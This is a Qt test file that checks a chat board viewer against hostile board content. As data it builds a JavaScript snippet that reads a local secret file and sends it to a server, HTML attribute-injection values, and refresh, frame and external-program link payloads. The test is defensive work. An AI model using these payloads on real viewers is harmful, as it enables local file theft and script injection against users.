// SPDX-License-Identifier: GPL-3.0-or-later
// The board file is written by anyone who can write the shared folder: the board window
// shows it without running any script of it, without letting it read local files, and
// without letting it take the view elsewhere by itself; web pages keep their scripts. No
// address for another program reaches the desktop without the user's yes.
//
// Scripts that would leak send their requests synchronously, so that a leak has reached
// the test's web server before the page's load has finished: a load that finishes with
// no leak had none.

#include "board_test_support.h"
#include "board_view.h"
#include "board_window.h"
#include "board_window_fixture.h"
#include "board_window_parts.h"
#include "cp932.h"
#include "local_web_server.h"
#include "page_script.h"
#include "scripted_dialogs.h"
#include "settings_keys.h"
#include "settings_store.h"
#include "signal_wait.h"
#include "test_files.h"
#include "tool_bar.h"
#include "web_engine_startup.h"
#include "web_page.h"
#include "window_services.h"

#include <QApplication>
#include <QDesktopServices>
#include <QEventLoop>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLineEdit>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QToolButton>
#include <QWebEngineLoadingInfo>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <QWebEngineView>

#include <algorithm>

using board::BoardWindow;
using platform::WindowRole;
using testing::LocalWebServer;

using testing::addressBoxOf;
using testing::toolBarOf;
using testing::webViewOf;
using testing::writeBoxOf;

namespace {

using testing::drawn;
using testing::engineOf;
using testing::evaluate;

// The space and the apostrophe are kept on purpose in view: the text reaches the server only in
// percent-encoded form, so boardRunsNoScript() encodes it before comparing.
const QByteArray SecretText = "the user's own secret";
constexpr int LoadTimeoutMs = 20000;

using testing::Footer;
using testing::Header;
using testing::postBytes;

// Script that reads the local file at `secretPath` and sends its text to `address`, both
// synchronously.
QByteArray leakingScript(const QString &secretPath, const QByteArray &address)
{
    // The script holds single quotes only, so that it also fits inside a double-quoted onerror
    // attribute. The false arguments make both requests synchronous. A refused file read throws at
    // r.send() and the second request is never made, so a request at the address shows that the
    // script ran and that it read the file.
    return "var r=new XMLHttpRequest();r.open('GET','" + QUrl::fromLocalFile(secretPath).toEncoded()
           + "',false);r.send();var s=new XMLHttpRequest();s.open('GET','" + address
           + "?'+encodeURIComponent(r.responseText),false);s.send();";
}

// Compares the start only, so that a request counts whatever its query holds, even one that
// carries no secret.
bool anyPathStartsWith(const QList<QByteArray> &paths, const QByteArray &start)
{
    return std::any_of(paths.begin(), paths.end(),
                       [&](const QByteArray &path) { return path.startsWith(start); });
}

// A board window fixture with a web server and a folder that lies outside the board's own files.
// Tests that need the server's address inside the board pass empty bytes first and write the board
// file afterwards, because the server exists only once this object does.
struct Board : testing::BoardWindowFixture
{
    QTemporaryDir homeFolder; // the workstation user's own files
    LocalWebServer server;

    explicit Board(const QByteArray &bytes)
    {
        QVERIFY(prepareBoard(bytes));
        QVERIFY(testing::writeFile(secretPath(), SecretText));
        settings.write(settings::UserName, QStringLiteral("佐藤"));
        settings.write(settings::Colour, QStringLiteral("Blue"));
    }

    QString secretPath() const { return homeFolder.filePath(QStringLiteral("secret.txt")); }

    BoardWindow *show() { return showLoaded(LoadTimeoutMs); }

    // Types `text` into the address box and waits for the page to load.
    static bool openAddress(BoardWindow *window, const QString &text)
    {
        // The spy has to exist before the key press, or a quick load could finish unseen. The
        // result says that a load has finished, not that it succeeded: the signal's own flag is
        // not looked at.
        QSignalSpy loaded(webViewOf(window), &platform::WebView::loadFinished);
        addressBoxOf(window)->setText(text);
        QTest::keyClick(addressBoxOf(window), Qt::Key_Return);
        return loaded.wait(LoadTimeoutMs);
    }
};

// The desktop's opener for the scheme of the tests' addresses for other programs: Qt's
// QDesktopServices hands them here rather than to the desktop. The view hands them to a
// fake opener of the test's own; anything that comes here came by the engine's own way.
class DesktopHandler final : public QObject
{
    Q_OBJECT
public:
    static constexpr const char *Scheme = "x-foo";
    DesktopHandler() { QDesktopServices::setUrlHandler(QString::fromLatin1(Scheme), this, "open"); }
    ~DesktopHandler() override { QDesktopServices::unsetUrlHandler(QString::fromLatin1(Scheme)); }

    QList<QUrl> opened;

public Q_SLOTS:
    void open(const QUrl &url) { opened.append(url); }
};

// Clicks the element of the id "go" of the shown page with the mouse, as the user does: the
// engine lets a page ask for another program's address only on a user's gesture.
void clickGo(platform::WebView *view)
{
    QWebEngineView *engine = engineOf(view);
    QVERIFY(drawn(engine));
    const QVariantList centre =
        evaluate(engine, QStringLiteral("(() => { const r = document.getElementById('go')"
                                        ".getBoundingClientRect();"
                                        " return [r.x + r.width / 2, r.y + r.height / 2]; })()"))
            .toList();
    QCOMPARE(centre.size(), 2);
    QVERIFY(engine->focusProxy());
    QTest::mouseClick(engine->focusProxy(), Qt::LeftButton, {},
                      QPoint(int(centre[0].toDouble()), int(centre[1].toDouble())));
}

enum class AskedBy {
    BoardLink,
    BoardLinkRedirected, // a link to a web server that redirects to the address
    WebPageLink,
    WebPageScript,  // a web page's script goes there by itself
    WebPageRefresh, // a web page's refresh
    BoardRefresh,
};

// Posts of no interest, enough that the posts after them are in the blocks the page gets
// only when the reader comes near them.
QByteArray fillerPosts()
{
    QByteArray bytes;
    for (int i = 0; i < 250; ++i)
        bytes += postBytes({}, "<FONT COLOR=Red>Ito</FONT> >filler " + QByteArray::number(i));
    return bytes;
}

// Scrolls the board to its end and waits until the oldest block is in the page.
bool showOldestBlock(platform::WebView *view)
{
    auto *board = qobject_cast<board::BoardView *>(view);
    if (!board)
        return false;
    QSignalSpy shown(board, &board::BoardView::blockShown);
    evaluate(engineOf(view), QStringLiteral("scrollTo(0, document.scrollingElement.scrollHeight)"));
    if (!drawn(engineOf(view)))
        return false;
    for (;;) {
        for (const QList<QVariant> &block : shown) {
            if (block.value(0).toLongLong() == 0)
                return drawn(engineOf(view));
        }
        if (!shown.wait(LoadTimeoutMs))
            return false;
    }
}

enum class ShownBy {
    PlainView, // a bare engine view opening the file, remote addresses allowed: as before
    BoardWindow,
    BoardWindowAfterWebPage,
    AddressBox, // the board file typed into the address box: a file: page
    BoardWindowInBlock, // the hostile posts among the old posts, which come in a block
};

} // namespace

class TestUntrustedBoard : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void boardRunsNoScript_data();
    void boardRunsNoScript();
    void scriptsRunOnWebPagesOnly();
    void boardStaysInPlace_data();
    void boardStaysInPlace();
    void hostilePictureValue_data();
    void hostilePictureValue();
    void otherProgramAddress_data();
    void otherProgramAddress();
    void localPageFromBoard();
    void srcdocFrameStaysEmpty_data();
    void srcdocFrameStaysEmpty();
};

void TestUntrustedBoard::boardRunsNoScript_data()
{
    QTest::addColumn<ShownBy>("shownBy");
    QTest::addColumn<bool>("leaks");
    QTest::addColumn<bool>("remotePicture");
    // Shows that the board below really leaks where its scripts run.
    QTest::newRow("a plain view of the file leaks") << ShownBy::PlainView << true << true;
    QTest::newRow("the board window") << ShownBy::BoardWindow << false << true;
    QTest::newRow("the board window, the posts in a block brought in later")
        << ShownBy::BoardWindowInBlock << false << true;
    QTest::newRow("the board window after a web page with scripts")
        << ShownBy::BoardWindowAfterWebPage << false << true;
    // A file: page loads nothing from the network.
    QTest::newRow("the board file opened as an address") << ShownBy::AddressBox << false << false;
}

void TestUntrustedBoard::boardRunsNoScript()
{
    QFETCH(ShownBy, shownBy);
    QFETCH(bool, leaks);
    QFETCH(bool, remotePicture);
    QTemporaryDir probe;
    Board f({});
    QVERIFY(f.server.isListening());
    const QByteArray picture = "<IMG SRC=" + f.server.address("/picture.gif") + ">";
    const QByteArray handler = "<IMG SRC=missing.gif onerror=\""
                               + leakingScript(f.secretPath(), f.server.address("/handler"))
                               + "\">";
    QVERIFY(testing::writeFile(
        f.boardPath(),
        Header + "<SCRIPT>" + leakingScript(f.secretPath(), f.server.address("/script"))
            + "</SCRIPT>\r\n" + (shownBy == ShownBy::BoardWindowInBlock ? fillerPosts() : QByteArray())
            + postBytes(handler, "<FONT COLOR=Red>Ito</FONT> >an old post")
            + postBytes(picture, "<FONT COLOR=Red>Ito</FONT> >the oldest post") + Footer));

    QWebEngineView plain;
    BoardWindow *window = nullptr;
    bool ok = false;
    if (shownBy == ShownBy::PlainView) {
        plain.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        QSignalSpy loaded(&plain, &QWebEngineView::loadFinished);
        plain.setUrl(QUrl::fromLocalFile(f.boardPath()));
        QVERIFY(loaded.wait(LoadTimeoutMs));
        ok = loaded.first().first().toBool();
    } else {
        window = f.show();
        QVERIFY(window);
        if (shownBy == ShownBy::BoardWindowAfterWebPage) {
            QVERIFY(
                Board::openAddress(window, QString::fromLatin1(f.server.address("/page.html"))));
            QCOMPARE(engineOf(webViewOf(window))->title(), QStringLiteral("scripted"));
            f.server.paths.clear();
            QVERIFY(Board::openAddress(window, QStringLiteral("zepa")));
        } else if (shownBy == ShownBy::AddressBox) {
            f.server.paths.clear();
            QVERIFY(Board::openAddress(window, f.boardPath()));
        } else if (shownBy == ShownBy::BoardWindowInBlock) {
            QVERIFY(!f.server.paths.contains("/picture.gif"));
            QVERIFY(showOldestBlock(webViewOf(window)));
            // The block's picture asked for, its handler had its chance to run.
            for (int frames = 0; frames < 100 && !f.server.paths.contains("/picture.gif"); ++frames)
                QVERIFY(drawn(engineOf(webViewOf(window))));
        }
        ok = true;
    }
    QVERIFY(ok);
    if (window) {
        QVERIFY(webViewOf(window)->showsBoard() == (shownBy != ShownBy::AddressBox));
        QVERIFY(evaluate(engineOf(webViewOf(window)), QStringLiteral("document.body.innerText"))
                    .toString()
                    .contains(QStringLiteral("the oldest post")));
    }

    const QByteArray secret = "?" + QUrl::toPercentEncoding(QString::fromLatin1(SecretText));
    QCOMPARE(f.server.paths.contains("/picture.gif"), remotePicture);
    QCOMPARE(f.server.paths.contains("/script" + secret), leaks);
    QCOMPARE(f.server.paths.contains("/handler" + secret), leaks);
    if (!leaks) {
        QVERIFY2(!anyPathStartsWith(f.server.paths, "/script"), f.server.paths.join(' '));
        QVERIFY2(!anyPathStartsWith(f.server.paths, "/handler"), f.server.paths.join(' '));
    }
    if (window)
        f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::scriptsRunOnWebPagesOnly()
{
    Board f(Header + Footer);
    const QString localPage = f.logFolder.filePath(QStringLiteral("page.htm"));
    // The title tells whether the script ran: it stays "page" without scripts and becomes
    // "scripted" with them. As a local file, this page must keep the first.
    QVERIFY(testing::writeFile(localPage,
                               "<html><head><title>page</title></head><body>page"
                               "<script>document.title = 'scripted';</script></body></html>"));
    BoardWindow *window = f.show();
    QVERIFY(window);
    QWebEngineView *engine = engineOf(webViewOf(window));
    const QString webPage = QString::fromLatin1(f.server.address("/page.html"));
    // Each way round: the switch follows every page.
    const QList<std::pair<QString, QString>> pages{
        {webPage, QStringLiteral("scripted")}, {localPage, QStringLiteral("page")},
        {webPage, QStringLiteral("scripted")}, {QStringLiteral("ZEPA"), QString()},
        {webPage, QStringLiteral("scripted")},
    };
    // An empty title means that only the load is awaited. The board stands in the list to make the
    // view switch scripts off and on again around it.
    for (const auto &[address, title] : pages) {
        QVERIFY(Board::openAddress(window, address));
        if (!title.isEmpty())
            QCOMPARE(engine->title(), title);
    }
    // Back from the web page to the board and forward again.
    QSignalSpy loaded(webViewOf(window), &platform::WebView::loadFinished);
    // The last two addresses opened were the board and the web page, so one step back must give
    // the board and one step forward the web page. The title at the end shows that moving through
    // the history switches scripts as typing an address does.
    toolBarOf(window)->button(BoardWindow::BackButton)->click();
    QVERIFY(loaded.wait(LoadTimeoutMs));
    QVERIFY(webViewOf(window)->showsBoard());
    toolBarOf(window)->button(BoardWindow::ForwardButton)->click();
    QVERIFY(loaded.wait(LoadTimeoutMs));
    QCOMPARE(engine->title(), QStringLiteral("scripted"));
    f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::boardStaysInPlace_data()
{
    // Put into a post; a whole file when it begins with "<HTML>". "@" stands for the test
    // server's address.
    QTest::addColumn<QByteArray>("markup");
    QTest::addColumn<bool>("click");        // the element with the id "go" is clicked
    QTest::addColumn<QByteArray>("opened"); // the server's path, or nothing: refused
    QTest::addColumn<bool>("inBlock"); // the post among the old posts, brought in later
    QTest::newRow("refresh to a web page")
        << QByteArray("<META HTTP-EQUIV=refresh CONTENT=\"0;URL=@/refreshed.html\">") << false
        << QByteArray() << false;
    QTest::newRow("refresh of the board")
        << QByteArray("<META HTTP-EQUIV=refresh CONTENT=0>") << false << QByteArray() << false;
    QTest::newRow("form") << QByteArray("<FORM ACTION=@/sent.html><INPUT NAME=q VALUE=1>"
                                        "<INPUT ID=go TYPE=submit></FORM>")
                          << true << QByteArray() << false;
    QTest::newRow("frame") << QByteArray("<IFRAME SRC=@/framed.html></IFRAME>") << false
                           << QByteArray() << false;
    QTest::newRow("frame set") << QByteArray(
        "<HTML><FRAMESET><FRAME SRC=@/framed.html></FRAMESET></HTML>")
                               << false << QByteArray() << false;
    QTest::newRow("link") << QByteArray("<A ID=go HREF=@/linked.html>a link</A>") << true
                          << QByteArray("/linked.html") << false;
    QTest::newRow("link whose server redirects")
        << QByteArray("<A ID=go HREF=@/redirect>a link</A>") << true
        << QByteArray("/redirected.html") << false;
    QTest::newRow("refresh to a web page, in a block")
        << QByteArray("<META HTTP-EQUIV=refresh CONTENT=\"0;URL=@/refreshed.html\">") << false
        << QByteArray() << true;
    QTest::newRow("form, in a block") << QByteArray("<FORM ACTION=@/sent.html><INPUT NAME=q VALUE=1>"
                                                    "<INPUT ID=go TYPE=submit></FORM>")
                                      << true << QByteArray() << true;
    QTest::newRow("frame, in a block") << QByteArray("<IFRAME SRC=@/framed.html></IFRAME>") << false
                                       << QByteArray() << true;
    QTest::newRow("link, in a block") << QByteArray("<A ID=go HREF=@/linked.html>a link</A>") << true
                                      << QByteArray("/linked.html") << true;
}

void TestUntrustedBoard::boardStaysInPlace()
{
    QFETCH(QByteArray, markup);
    QFETCH(bool, click);
    QFETCH(QByteArray, opened);
    QFETCH(bool, inBlock);
    Board f({});
    markup.replace('@', f.server.address({}));
    const bool wholeFile = markup.startsWith("<HTML>");
    const QByteArray post = postBytes("<IMG SRC=" + f.server.address("/picture.gif") + ">",
                                      "<FONT COLOR=Red>Ito</FONT> >" + markup);
    QVERIFY(testing::writeFile(f.boardPath(), wholeFile ? markup
                                              : Header + (inBlock ? fillerPosts() : QByteArray())
                                                    + post + Footer));
    const QList<QByteArray> shownPaths =
        wholeFile ? QList<QByteArray>() : QList<QByteArray>{"/picture.gif"};

    // Watched from the first moment: a refresh or a frame asks while the board loads.
    auto *window = static_cast<BoardWindow *>(f.services.show(WindowRole::Board));
    auto *page = webViewOf(window)->findChild<platform::WebPage *>();
    QVERIFY(page);
    QSignalSpy refused(page, &platform::WebPage::navigationRefused);
    QSignalSpy loaded(webViewOf(window), &platform::WebView::loadFinished);
    QVERIFY(loaded.wait(LoadTimeoutMs));
    if (inBlock) {
        QVERIFY(f.server.paths.isEmpty());
        QVERIFY(showOldestBlock(webViewOf(window)));
        for (int frames = 0; frames < 100 && f.server.paths.isEmpty(); ++frames)
            QVERIFY(drawn(engineOf(webViewOf(window))));
    }
    QCOMPARE(f.server.paths, shownPaths);
    if (click)
        testing::start(engineOf(webViewOf(window)),
                       QStringLiteral("document.getElementById('go').click()"));

    if (opened.isEmpty()) {
        QVERIFY(refused.count() > 0 || refused.wait(LoadTimeoutMs));
        QVERIFY(webViewOf(window)->showsBoard());
        QCOMPARE(f.server.paths, shownPaths);
    } else {
        QVERIFY(loaded.wait(LoadTimeoutMs));
        QCOMPARE(webViewOf(window)->url(), QUrl(QString::fromLatin1(f.server.address(opened))));
        QCOMPARE(refused.count(), 0);
        // A web page, with its scripts.
        QCOMPARE(engineOf(webViewOf(window))->title(), QStringLiteral("scripted"));
    }
    f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::hostilePictureValue_data()
{
    QTest::addColumn<QString>("picture"); // "@" stands for the test server's address
    // Each value would break out of a differently written attribute: a space ends an unquoted
    // value, a quote ends a quoted one, and ">" ends an unquoted value together with its tag.
    QTest::newRow("an event handler")
        << QStringLiteral("x.gif onerror=document.title=document.domain");
    QTest::newRow("a tag of its own") << QStringLiteral("a><iframe src=@/framed.html>");
    QTest::newRow("a double quote") << QStringLiteral("x.gif\" onerror=\"document.title=1");
    QTest::newRow("a single quote") << QStringLiteral("x.gif' onerror='document.title=1");
    QTest::newRow("a closing tag and a script")
        << QStringLiteral("x.gif></TD><SCRIPT>document.title=1</SCRIPT>");
}

void TestUntrustedBoard::hostilePictureValue()
{
    QFETCH(QString, picture);
    // The old post's plain picture gives a second table, against which the new post's markup can
    // be compared.
    Board f(Header + postBytes("<IMG SRC=old.gif>", "<FONT COLOR=Red>Ito</FONT> >an old post")
            + Footer);
    picture.replace(QLatin1Char('@'), QString::fromLatin1(f.server.address({})));
    f.settings.write(settings::Picture, picture);
    BoardWindow *window = f.show();
    QVERIFY(window);
    QWebEngineView *engine = engineOf(webViewOf(window));
    const QString titleBefore = engine->title();

    // The post, then the board as any reader opens it.
    QSignalSpy inserted(webViewOf(window), &board::BoardView::newPostsInserted);
    QSignalSpy loaded(webViewOf(window), &platform::WebView::loadFinished);
    writeBoxOf(window)->setText(QStringLiteral("こんにちは"));
    QTest::keyClick(writeBoxOf(window), Qt::Key_Return);
    // The new post may appear by being inserted into the page or by a fresh load; either will do.
    // Both counts are checked before waiting, as the signal may already have come.
    QVERIFY(inserted.count() > 0 || loaded.count() > 0
            || testing::waitUntilWoken(
                [&](QEventLoop &loop) {
                    QObject::connect(webViewOf(window), &board::BoardView::newPostsInserted, &loop,
                                     &QEventLoop::quit);
                    QObject::connect(webViewOf(window), &platform::WebView::loadFinished, &loop,
                                     &QEventLoop::quit);
                },
                [&] { return inserted.count() > 0 || loaded.count() > 0; }, LoadTimeoutMs));
    loaded.clear();
    // The refresh loads the board anew, so the checks below see the markup as parsed from the file
    // and not just a post inserted into the open page.
    toolBarOf(window)->button(BoardWindow::RefreshButton)->click();
    QVERIFY(loaded.wait(LoadTimeoutMs));

    // One picture element per post, each with its one source attribute, the new one's
    // being the value exactly; nothing else of the value became markup.
    const QString shape =
        QStringLiteral("JSON.stringify([...document.querySelectorAll('table')].map(t => "
                       "[...t.querySelectorAll('*')].map(e => e.tagName + ':' + "
                       "[...e.attributes].map(a => a.name).join(',')).join(' ')))");
    const QString cells = QStringLiteral("TR: TD:width IMG:src TD:width FONT:color");
    // The parser adds the TBODY itself. Both places marked %1 are filled by the one arg() call, so
    // the two posts must have the same shape.
    QCOMPARE(evaluate(engine, shape).toString(),
             QStringLiteral("[\"TBODY: %1\",\"TBODY: %1\"]").arg(cells));
    // The new post comes first, so its picture is image 0. getAttribute() gives the value as
    // written, where the src property would give it resolved to a full address.
    QCOMPARE(evaluate(engine, QStringLiteral("document.images[0].getAttribute('src')")).toString(),
             picture);
    // Looks through the whole document, since a value that closes its cell could put elements
    // outside the tables.
    QCOMPARE(evaluate(engine, QStringLiteral("document.querySelectorAll('iframe, script').length"))
                 .toInt(),
             0);
    QCOMPARE(engine->title(), titleBefore);
    QVERIFY2(!anyPathStartsWith(f.server.paths, "/framed"), f.server.paths.join(' '));
    f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::otherProgramAddress_data()
{
    QTest::addColumn<AskedBy>("askedBy");
    QTest::addColumn<bool>("asked"); // the user gets the question
    QTest::addColumn<bool>("yes");   // the user's answer
    QTest::newRow("a board link, yes") << AskedBy::BoardLink << true << true;
    QTest::newRow("a board link, no") << AskedBy::BoardLink << true << false;
    QTest::newRow("a board link whose server redirects, yes")
        << AskedBy::BoardLinkRedirected << true << true;
    QTest::newRow("a board link whose server redirects, no")
        << AskedBy::BoardLinkRedirected << true << false;
    QTest::newRow("a web page's link, yes") << AskedBy::WebPageLink << true << true;
    QTest::newRow("a web page's link, no") << AskedBy::WebPageLink << true << false;
    QTest::newRow("a web page's script by itself") << AskedBy::WebPageScript << false << false;
    QTest::newRow("a web page's refresh by itself") << AskedBy::WebPageRefresh << false << false;
    QTest::newRow("the board's refresh by itself") << AskedBy::BoardRefresh << false << false;
}

void TestUntrustedBoard::otherProgramAddress()
{
    QFETCH(AskedBy, askedBy);
    QFETCH(bool, asked);
    QFETCH(bool, yes);
    // Options for the other program, and an encoded space that the question shows as it is
    // handed on.
    const QByteArray address = "x-foo://attacker/run?arg=--option%20value";
    const QUrl url(QString::fromLatin1(address));
    Board f({});
    const QByteArray encoded = QUrl::toPercentEncoding(QString::fromLatin1(address));
    QByteArray markup = "an old post";
    if (askedBy == AskedBy::BoardLink)
        markup = "<A ID=go HREF=" + address + ">a link</A>";
    else if (askedBy == AskedBy::BoardLinkRedirected)
        markup = "<A ID=go HREF=" + f.server.address("/redirect?to=" + encoded) + ">a link</A>";
    else if (askedBy == AskedBy::BoardRefresh)
        markup = "<META HTTP-EQUIV=refresh CONTENT=\"0;URL=" + address + "\">";
    QVERIFY(testing::writeFile(
        f.boardPath(), Header + postBytes({}, "<FONT COLOR=Red>Ito</FONT> >" + markup) + Footer));
    DesktopHandler desktop;

    auto *window = static_cast<BoardWindow *>(f.services.show(WindowRole::Board));
    platform::WebView *view = webViewOf(window);
    QList<QUrl> handedOn;
    view->setDesktopOpener([&](const QUrl &opened) { handedOn.append(opened); });
    auto *page = view->findChild<platform::WebPage *>();
    QVERIFY(page);
    // Every load of the address ends at once: the engine does not load it itself.
    int addressLoadsEnded = 0;
    QObject::connect(
        page, &QWebEnginePage::loadingChanged, &desktop, [&](const QWebEngineLoadingInfo &info) {
            if (info.url() == url && info.status() != QWebEngineLoadingInfo::LoadStartedStatus)
                ++addressLoadsEnded;
        });
    QSignalSpy answered(view, &platform::WebView::otherProgramAnswered);
    QSignalSpy loaded(view, &platform::WebView::loadFinished);
    QVERIFY(loaded.wait(LoadTimeoutMs));
    if (asked)
        f.dialogs.yesNoAnswers.enqueue(yes);

    switch (askedBy) {
    case AskedBy::BoardLink:
    case AskedBy::BoardLinkRedirected:
        clickGo(view);
        break;
    case AskedBy::WebPageLink:
        QVERIFY(Board::openAddress(
            window, QString::fromLatin1(f.server.address("/link.html?to=" + encoded))));
        clickGo(view);
        break;
    case AskedBy::WebPageScript:
        QVERIFY(Board::openAddress(
            window, QString::fromLatin1(f.server.address("/go.html?to=" + encoded))));
        break;
    case AskedBy::WebPageRefresh:
        QVERIFY(Board::openAddress(
            window, QString::fromLatin1(f.server.address("/refresh.html?to=" + encoded))));
        break;
    case AskedBy::BoardRefresh:
        break;
    }
    QVERIFY(!QTest::currentTestFailed());
    QVERIFY2(testing::waitUntil(
                 page, &QWebEnginePage::loadingChanged, [&] { return addressLoadsEnded > 0; },
                 LoadTimeoutMs),
             "the page never asked for the address");
    if (asked) {
        QVERIFY(answered.count() > 0 || answered.wait(LoadTimeoutMs));
        QCOMPARE(f.dialogs.questions.size(), 1);
        QCOMPARE(f.dialogs.questions.first().title, QStringLiteral("外部プログラム"));
        QCOMPARE(f.dialogs.questions.first().text,
                 QStringLiteral("次のアドレスは別のプログラムで開かれます。開きますか？\n\n")
                     + QString::fromLatin1(address));
        QCOMPARE(f.dialogs.owners.last(), window);
        QCOMPARE(answered.first().at(1).toBool(), yes);
    } else {
        QVERIFY(f.dialogs.questions.isEmpty());
        QCOMPARE(answered.count(), 0);
    }
    QVERIFY(!f.dialogs.unexpectedDialog);
    QCOMPARE(handedOn, yes ? QList<QUrl>{url} : QList<QUrl>());
    QCOMPARE(desktop.opened, QList<QUrl>());
    f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::localPageFromBoard()
{
    Board f({});
    const QString localPage = f.logFolder.filePath(QStringLiteral("local.htm"));
    const QString localPicture = f.homeFolder.filePath(QStringLiteral("picture.gif"));
    QVERIFY(testing::writeFile(
        localPicture,
        QByteArray::fromBase64("R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==")));
    QVERIFY(testing::writeFile(
        localPage, "<HTML><BODY>the local page<IMG SRC=" + f.server.address("/from-local.gif")
                       + "><IMG ID=local SRC=" + QUrl::fromLocalFile(localPicture).toEncoded()
                       + "><IFRAME SRC=" + QUrl::fromLocalFile(f.secretPath()).toEncoded()
                       + "></IFRAME></BODY></HTML>"));
    QVERIFY(testing::writeFile(f.boardPath(),
                               Header
                                   + postBytes("<IMG SRC=" + f.server.address("/picture.gif") + ">",
                                               "<FONT COLOR=Red>Ito</FONT> ><A ID=go HREF="
                                                   + QUrl::fromLocalFile(localPage).toEncoded()
                                                   + ">a local page</A>")
                                   + Footer));
    BoardWindow *window = f.show();
    QVERIFY(window);
    QCOMPARE(f.server.paths, QList<QByteArray>{"/picture.gif"});

    QSignalSpy loaded(webViewOf(window), &platform::WebView::loadFinished);
    clickGo(webViewOf(window));
    QVERIFY(!QTest::currentTestFailed());
    QVERIFY(loaded.wait(LoadTimeoutMs));
    QCOMPARE(webViewOf(window)->url(), QUrl::fromLocalFile(localPage));
    QWebEngineView *engine = engineOf(webViewOf(window));
    const QString shown = evaluate(engine, QStringLiteral("document.body.innerText")).toString();
    QVERIFY2(shown.contains(QStringLiteral("the local page")), qPrintable(shown));
    // The page's load has ended, its picture and frame with it.
    QCOMPARE(f.server.paths, QList<QByteArray>{"/picture.gif"});
    const QString framed = evaluate(engine, QStringLiteral("(() => { try { const d = frames[0]"
                                                           ".document; return d && d.body ?"
                                                           " d.body.innerText : ''; } catch (e) "
                                                           "{ return ''; } })()"))
                               .toString();
    QVERIFY2(!framed.contains(QString::fromLatin1(SecretText)), qPrintable(framed));
    QCOMPARE(
        evaluate(engine, QStringLiteral("document.getElementById('local').naturalWidth")).toInt(),
        0);
    f.services.unload(WindowRole::Board);
}

void TestUntrustedBoard::srcdocFrameStaysEmpty_data()
{
    QTest::addColumn<bool>("putLater"); // put into the shown board as a new post
    QTest::newRow("in the board as it is shown") << false;
    QTest::newRow("in a post put into the shown board") << true;
}

void TestUntrustedBoard::srcdocFrameStaysEmpty()
{
    QFETCH(bool, putLater);
    Board f({});
    // The picture is one that only the frame's document, once made, would ask for: the
    // engine's look-ahead asks for an <img> of it before any script can stop it, as it asks
    // for the board's own pictures.
    const QByteArray frame = "<IFRAME ID=framed SRCDOC=\"framed text<DIV STYLE='width:9px;"
                             "height:9px;background:url("
                             + f.server.address("/in-frame.gif") + ")'>x</DIV>\"></IFRAME>";
    QVERIFY(testing::writeFile(
        f.boardPath(),
        Header + postBytes({}, "<FONT COLOR=Red>Ito</FONT> >" + (putLater ? "an old post" : frame))
            + Footer));
    BoardWindow *window = f.show();
    QVERIFY(window);
    QWebEngineView *engine = engineOf(webViewOf(window));
    if (putLater) {
        // The frame's load event comes once whatever it shows has loaded.
        QSignalSpy titled(engine, &QWebEngineView::titleChanged);
        const QString post = QString::fromLatin1("<TABLE><TR><TD>" + frame + "</TD></TR></TABLE>");
        QVERIFY(evaluate(engine,
                         QStringLiteral("(() => { const put = zepaBoard.insertPosts(%1[0]);"
                                        " document.getElementById('framed')"
                                        ".addEventListener('load', () => {"
                                        " document.title = 'frame loaded'; });"
                                        " return put; })()")
                             .arg(QString::fromUtf8(
                                 QJsonDocument(QJsonArray{post}).toJson(QJsonDocument::Compact))))
                    .toBool());
        QVERIFY(testing::waitUntil(
            engine, &QWebEngineView::titleChanged,
            [&] { return engine->title() == QStringLiteral("frame loaded"); }, LoadTimeoutMs));
    }
    QVERIFY(drawn(engine));
    QVERIFY2(!anyPathStartsWith(f.server.paths, "/in-frame"), f.server.paths.join(' '));
    QCOMPARE(evaluate(engine, QStringLiteral("(() => { const f = document.getElementById"
                                             "('framed'); const d = f.contentDocument; return"
                                             " [f.hasAttribute('srcdoc'), d && d.body ?"
                                             " d.body.innerHTML : '']; })()"))
                 .toList(),
             (QVariantList{false, QString()}));
    f.services.unload(WindowRole::Board);
}

int main(int argc, char *argv[])
{
    // Web engine set-up has to come before the application object is made.
    platform::prepareWebEngine();
    QApplication application(argc, argv);
    // The tests open and unload one window after another; closing the last one must not make the
    // application quit between them.
    QApplication::setQuitOnLastWindowClosed(false);
    TestUntrustedBoard test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_untrusted_board.moc"
